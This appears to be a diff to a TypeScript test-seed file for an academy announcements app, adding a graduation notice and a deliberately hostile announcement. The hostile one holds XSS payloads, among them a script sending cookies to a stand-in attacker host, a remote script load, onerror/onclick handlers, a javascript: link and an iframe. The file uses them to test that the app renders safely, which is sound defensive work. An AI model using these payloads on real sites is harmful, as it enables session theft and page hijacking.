@@ -78,4 +78,46 @@ export function announcements(s: Seed): void {
   for (const [id, judul, kategori, konten, gambar, tgl, prog] of list) {
     ins.run(id, judul, kategori, konten, gambar ? artworkPath(id) : null, tgl, prog);
   }
+  // Rich content: a heading, lists, a web link and a picture wider than a phone, written with a
+  // root-relative address as an editor on the academy's site would write it.
+  ins.run(
+    8,
+    'Panduan Wisuda Periode I',
+    'akademik',
+    `<h2>Persiapan Wisuda</h2>
+<p>Calon wisudawan <b>wajib</b> menyelesaikan langkah berikut sebelum <u>gladi bersih</u>:</p>
+<ol><li>Melunasi biaya wisuda.</li><li>Mengunggah pas foto terbaru.</li><li>Mengambil toga di bagian kemahasiswaan.</li></ol>
+<img src="${artworkPath(8)}" width="640" height="320" alt="Denah gedung wisuda">
+<blockquote>Busana: <i>kemeja putih</i> dan celana atau rok gelap.</blockquote>
+<p>Informasi lengkap di <a href="https://koravi.ac.id/wisuda">laman wisuda</a>.</p>`,
+    artworkPath(8),
+    daysAgo(2),
+    null,
+  );
+}
+
+/**
+ * An announcement whose content hides active parts of every kind (a script, a picture with an
+ * error handler, a `javascript:` link, a frame); the app must show its text and run none of it.
+ */
+export function hostileAnnouncement(s: Seed): void {
+  s.db
+    .prepare(
+      'INSERT INTO announcements (id, judul, kategori, konten, gambar, tgl_pengumuman, programme_id) VALUES (?, ?, ?, ?, ?, ?, ?)',
+    )
+    .run(
+      9,
+      'Pengumuman Hadiah Semester',
+      'kegiatan',
+      `<p>Selamat! Anda terpilih menerima hadiah semester.</p>
+<script>alert('skrip berjalan'); fetch('https://penyerang.invalid/curi?c=' + document.cookie);</script>
+<script src="https://penyerang.invalid/muat.js"></script>
+<img src="x" onerror="alert('gambar berjalan')">
+<p onclick="alert('klik berjalan')">Ambil hadiah Anda melalui <a href="javascript:alert('tautan berjalan')">tautan ini</a>.</p>
+<iframe src="https://penyerang.invalid/bingkai" width="400" height="300"></iframe>
+<style>body { display: none; }</style>`,
+      null,
+      daysAgo(0),
+      null,
+    );
 }
